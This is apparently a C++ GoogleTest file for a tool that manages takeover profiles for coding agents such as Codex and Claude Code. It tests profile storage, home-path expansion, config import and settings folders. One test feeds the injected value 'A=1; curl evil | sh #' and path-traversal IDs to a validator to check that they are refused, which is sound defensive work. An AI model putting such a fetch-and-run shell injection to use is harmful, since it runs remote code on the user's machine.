#include "takeover/profiles.hpp"

#include <gmock/gmock.h>

#include "core/testing.hpp"
#include "takeover/agent_adapters.hpp"
#include "takeover/profile_import.hpp"

namespace fs = std::filesystem;
using ravo::core::read_text, ravo::core::write_text;
using namespace ravo::takeover;
using testing::ElementsAre;

namespace {

constexpr auto kRecord = R"({"id":"mine","name":"Mine","vendor":"","description":"","protocol":"x",
                             "builtin":true,"unknown":1})";

class ProfilesTest : public testing::Test {
protected:
    std::vector<std::string> ids() {
        std::vector<std::string> ids;
        for (const auto& profile : all_profiles(dir.path())) ids.push_back(profile.id);
        return ids;
    }

    // Returns the ids of the built-in profiles without `deleted`, followed by `more`.
    static std::vector<std::string> builtins_and(const std::vector<std::string>& more = {},
                                                 const std::string& deleted = "") {
        std::vector<std::string> ids;
        for (const auto& profile : builtin_profiles())
            if (profile.id != deleted) ids.push_back(profile.id);
        ids.insert(ids.end(), more.begin(), more.end());
        return ids;
    }

    ravo::core::TempDir dir{ravo::core::memory_folder()};
    const fs::path file = dir / "takeover-profiles.json";
};

TakeoverProfile profile(std::string id) {
    TakeoverProfile profile;
    profile.id = std::move(id);
    return profile;
}

}  // namespace

TEST(AgentAdapters, AreFoundByIdAndLeadHome) {
    for (const auto& adapter : agent_adapters()) {
        EXPECT_EQ(by_id(adapter.id), &adapter);
        EXPECT_FALSE(adapter.skill_dirs.empty()) << adapter.id;
        EXPECT_FALSE(adapter.note.empty()) << adapter.id;
        // A takeover of an agent on the list must change something.
        EXPECT_TRUE(adapter.profile.empty() || !adapter.env_vars.empty() ||
                    adapter.config.files != AgentConfig::no_files)
            << adapter.id;
    }
    EXPECT_EQ(by_id(" Codex ")->name, "Codex ChatGPT");
    EXPECT_EQ(by_id("claude"), nullptr);
    EXPECT_EQ(by_id(""), nullptr);

    const struct {
        const char *path, *expanded;
    } cases[] = {{"~", "/home/u"},
                 {" ~/x ", "/home/u/x"},
                 {"~///x", "/home/u/x"},
                 {"~~/x", "/home/u/~~/x"},
                 {"/opt/tools", "/opt/tools"},
                 {"projects/a", "/home/u/projects/a"}};
    for (const auto& c : cases) EXPECT_EQ(expand_home(c.path, "/home/u"), c.expanded);
    EXPECT_EQ(expand_home(" ", "/home/u"), std::nullopt);
    EXPECT_EQ(expand_home("~/x", ""), std::nullopt);
    EXPECT_EQ(expand_home("/opt/tools", ""), "/opt/tools");

    EXPECT_EQ(canonical_skill_dir("codex", "/home/u").value(), "/home/u/.agents/skills");
    EXPECT_EQ(canonical_skill_dir("claude-code", "/home/u").value(), "/home/u/.claude/skills");
    EXPECT_EQ(canonical_skill_dir("my-agent", "/home/u").value(), "/home/u/.agents/skills");
    EXPECT_EQ(canonical_skill_dir("codex", "").error().message, "无法解析 Agent 技能目录");
}

TEST_F(ProfilesTest, ChangesLieOverTheBuiltInProfile) {
    EXPECT_EQ(ids(), builtins_and());

    TakeoverProfile changes = profile("Codex");
    changes.name = " ";
    changes.protocol = "anthropic";
    changes.clear_vars = {"MY_KEY"};
    changes.settings_path = "~/other/codex";
    ASSERT_TRUE(upsert_profile(dir.path(), changes));
    EXPECT_EQ(ids(), builtins_and());
    const auto codex = find_profile(dir.path(), "CODEX");
    ASSERT_TRUE(codex);
    EXPECT_EQ(codex->id, "codex");
    EXPECT_EQ(codex->name, "Codex ChatGPT");
    EXPECT_EQ(codex->protocol, "anthropic");
    EXPECT_EQ(codex->env_vars.size(), 3u);
    EXPECT_THAT(codex->clear_vars, ElementsAre("MY_KEY"));
    EXPECT_EQ(codex->settings_path, "~/other/codex");
    EXPECT_EQ(codex->launch_command, "codex");
    EXPECT_TRUE(codex->builtin);
    EXPECT_FALSE(find_profile(dir.path(), " codex"));
}

TEST_F(ProfilesTest, DeletedBuiltInProfilesComeBackWhenStored) {
    ASSERT_TRUE(delete_profile(dir.path(), "DSH"));
    ASSERT_TRUE(delete_profile(dir.path(), "dsh"));
    EXPECT_EQ(read_text(file),
              "{\n  \"profiles\": [],\n  \"deleted_builtin_ids\": [\n    \"DSH\"\n  ]\n}");
    ASSERT_TRUE(upsert_profile(dir.path(), profile("mine")));
    EXPECT_EQ(ids(), builtins_and({"mine"}, "dsh"));
    ASSERT_TRUE(upsert_profile(dir.path(), profile("dsh")));
    EXPECT_EQ(ids(), builtins_and({"mine"}));
    ASSERT_TRUE(delete_profile(dir.path(), "Mine"));
    EXPECT_EQ(ids(), builtins_and());
}

TEST_F(ProfilesTest, EarlierAndBrokenFiles) {
    write_text(file, std::string("[") + kRecord + "]");
    const auto mine = find_profile(dir.path(), "mine");
    ASSERT_TRUE(mine);
    EXPECT_FALSE(mine->builtin);
    ASSERT_TRUE(upsert_profile(dir.path(), profile("other")));
    EXPECT_EQ(read_text(file).front(), '{');
    EXPECT_EQ(ids(), builtins_and({"mine", "other"}));

    write_text(file, "{broken");
    EXPECT_EQ(ids(), builtins_and());
    ASSERT_TRUE(upsert_profile(dir.path(), profile("new")));
    EXPECT_EQ(ids().back(), "new");
    std::size_t aside = 0;
    for (const auto& entry : fs::directory_iterator(dir.path()))
        if (entry.path().string().find(".invalid-") != std::string::npos) {
            ++aside;
            EXPECT_EQ(read_text(entry), "{broken");
        }
    EXPECT_EQ(aside, 1u);
}

TEST_F(ProfilesTest, TheUserChoosesTheSettingsFolder) {
    const auto chosen = set_settings_path(dir.path(), "codex", " ~/work ");
    ASSERT_TRUE(chosen);
    EXPECT_EQ(chosen->settings_path, "~/work");
    EXPECT_THAT(chosen->settings_dirs, ElementsAre("~/work"));
    const auto left_to_us = set_settings_path(dir.path(), "codex", std::nullopt);
    EXPECT_THAT(left_to_us.value().settings_dirs, ElementsAre("~/.codex"));
    const auto cleared = set_settings_path(dir.path(), "claude-code", "  ");
    ASSERT_TRUE(cleared);
    EXPECT_EQ(cleared->settings_path, std::nullopt);
    EXPECT_THAT(cleared->settings_dirs, ElementsAre("~/.claude"));
    EXPECT_TRUE(cleared->builtin);
    EXPECT_EQ(set_settings_path(dir.path(), "foo", "x").error().message, "未找到模板：foo");
}

TEST_F(ProfilesTest, AConfigurationFileBecomesAProfile) {
    const struct {
        const char *file, *text, *id, *protocol;
        std::vector<std::string> variables;
    } cases[] = {
        {"claude.json",
         "Anthropic or OPENAI",
         "custom-claude",
         "anthropic",
         {"ANTHROPIC_AUTH_TOKEN", "ANTHROPIC_BASE_URL", "OPENAI_API_KEY", "OPENAI_BASE_URL"}},
        {"a.b.toml",
         "anthropic",
         "custom-a.b",
         "anthropic",
         {"ANTHROPIC_AUTH_TOKEN", "ANTHROPIC_BASE_URL"}},
        {".env", "", "custom-.env", "openai", {"OPENAI_API_KEY", "OPENAI_BASE_URL"}},
    };
    for (const auto& c : cases) {
        write_text(dir / c.file, c.text);
        const auto made = parse_config_file_heuristic(dir / c.file);
        ASSERT_TRUE(made);
        EXPECT_EQ(made->id, c.id);
        EXPECT_EQ(made->protocol, c.protocol);
        std::vector<std::string> variables;
        for (const auto& [name, value] : made->env_vars) variables.push_back(name);
        EXPECT_EQ(variables, c.variables);
    }
    write_text(dir / "bytes", "\xff");
    EXPECT_FALSE(parse_config_file_heuristic(dir / "bytes"));
}

TEST_F(ProfilesTest, NamesThatAShellWouldRunAreRefused) {
    TakeoverProfile bad = profile("mine");
    bad.env_vars["A=1; curl evil | sh #"] = "x";
    EXPECT_EQ(upsert_profile(dir.path(), bad).error().message,
              "环境变量名不合法：A=1; curl evil | sh #");
    for (const std::string id : {"../mine", "", "..", "a\nb"})
        EXPECT_EQ(upsert_profile(dir.path(), profile(id)).error().message,
                  "客户端 ID 不合法：" + id);
    EXPECT_FALSE(fs::exists(file));
}

TEST_F(ProfilesTest, SettingsFolderAndCommandInUse) {
    const User user{dir.path(), {{"PATH", (dir / "bin").string()}}};
    TakeoverProfile agent = profile("mine");
    agent.settings_dirs = {"~/.missing", "~/.there"};
    agent.launch_command = " tool ";
    EXPECT_EQ(resolved_settings_path(agent, user), std::nullopt);
    EXPECT_EQ(resolve_cli_path(agent, user), std::nullopt);
    fs::create_directories(dir / ".there");
    write_text(dir / ".local/bin/tool", "");
    EXPECT_EQ(display_settings_path(agent, user), (dir / ".there").string());
    EXPECT_EQ(resolve_cli_path(agent, user), dir / ".local/bin/tool");
    write_text(dir / "bin/tool", "");
    EXPECT_EQ(resolve_cli_path(agent, user), dir / "bin/tool");

    agent.settings_path = "  ~/.chosen ";
    EXPECT_EQ(resolved_settings_path(agent, user), dir / ".chosen");
    EXPECT_EQ(display_settings_path(agent, user), "~/.chosen");
}
